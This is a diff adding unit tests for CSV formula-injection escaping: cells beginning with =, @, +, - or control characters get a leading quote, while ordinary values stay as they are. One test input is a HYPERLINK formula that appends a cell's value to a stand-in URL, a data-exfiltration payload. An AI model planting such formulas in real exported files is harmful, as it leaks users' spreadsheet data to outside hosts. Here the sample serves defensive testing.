@@ -40,6 +40,29 @@ test('reads back what it wrote', () => {
   expect(readCsv(toCsv(rows))).toEqual([Object.keys(rows[0]!), Object.values(rows[0]!)])
 })
 
+test.each([
+  '=HYPERLINK("https://x.test/?"&A1;"Ver")',
+  '@SUM(A1)',
+  '+A1',
+  '-2+3',
+  '- Pan\n- Queso',
+  '\t=1',
+  '\n=1',
+  "'=1",
+])('%j opens as text, and reads back', (text) => {
+  const file = toCsv([{ text }], { ...bare, delimiter: '|' })
+  expect(file).toMatch(/^text\n"?'/)
+  expect(readCsv(file)).toEqual([['text'], [text]])
+})
+
+test.each(['-1.234,50', '-3.5e-7', '+3 %', '+58 (412) 555-1234', '-', "'s-Hertogenbosch", "'-5"])(
+  '%j stays as it is',
+  (text) => {
+    expect(toCsv([{ text }], bare)).toBe(`text\n${text}`)
+    expect(readCsv(`text\n${text}`)).toEqual([['text'], [text]])
+  },
+)
+
 test.each<[what: string, text: string, rows: string, delimiter?: string]>([
   ['commas, by the header', 'a,b\r\n1;2,3\r\n', 'a¦b / 1;2¦3'],
   ['semicolons, whatever the rows hold', 'a;b\r1,5;2', 'a¦b / 1,5¦2'],
